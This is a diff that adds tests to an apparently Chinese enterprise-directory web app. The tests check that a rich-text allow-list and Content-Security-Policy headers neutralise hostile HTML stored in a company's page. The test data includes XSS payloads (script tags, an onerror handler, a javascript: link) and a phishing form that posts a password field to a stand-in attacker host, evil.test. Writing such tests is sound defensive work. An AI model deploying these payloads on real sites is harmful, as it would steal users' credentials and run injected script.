@@ -45,6 +45,40 @@ describe('enterprise directory', () => {
   })
 })
 
+describe('the enterprises\' own pages', () => {
+  const page = (url: string) => h.main.inject({ method: 'GET', url })
+
+  it('draws a stored introduction through the rich-text allow-list', async () => {
+    const category = (await h.ctx.repos.db.prepare<[], { id: number }>('SELECT id FROM enterprise_category LIMIT 1').get())!.id
+    const content = [
+      '<form action="https://evil.test/steal"><input name="pw"><button>go</button></form>',
+      '<div style="position:fixed;inset:0;background:#fff">cover</div>',
+      '<script>window.x=1</script><img src=x onerror="alert(1)"><base href="https://evil.test/">',
+      '<a href="javascript:alert(1)">j</a><p class="van-overlay" style="color:red">kept</p>',
+    ].join('')
+    const id = await h.ctx.repos.enterprises.insertEnterprise({ categoryId: category, title: '测试企业', logoImage: '', contentImg: '', content, featured: null, sort: 99 })
+    const body = (await page(`/ecology/shop/${id}.html`)).body
+    const main = body.slice(body.indexOf('<main>'))
+    for (const refused of ['<form', '<input', '<button', 'position', 'evil.test', '<script', 'onerror', '<base', 'javascript:', 'class=']) expect(main).not.toContain(refused)
+    expect(main).toContain('go<div>cover</div>')
+    expect(main).toContain('<p style="color: red">kept</p>')
+  })
+
+  it.each([
+    ['shop', 'SELECT id FROM enterprise LIMIT 1'],
+    ['goods', 'SELECT id FROM enterprise_goods LIMIT 1'],
+    ['join', 'SELECT id FROM franchise_package LIMIT 1'],
+  ])('lets no form post and no base move the addresses on the %s page', async (kind, query) => {
+    const { id } = (await h.ctx.repos.db.prepare<[], { id: number }>(query).get())!
+    const res = await page(`/ecology/${kind}/${id}.html`)
+    expect(res.statusCode).toBe(200)
+    const policy = res.headers['content-security-policy'] as string
+    expect(policy).toContain("form-action 'none'")
+    expect(policy).toContain("base-uri 'none'")
+    expect(policy).toContain("default-src 'none'")
+  })
+})
+
 describe('top/shopStore/moreList', () => {
   const search = (name: string, current = 1, size = 10) => h.post('top/shopStore/moreList', { name, current, size })
   const titles = (res: { data: { records: { title: string }[] } }) => res.data.records.map(r => r.title)
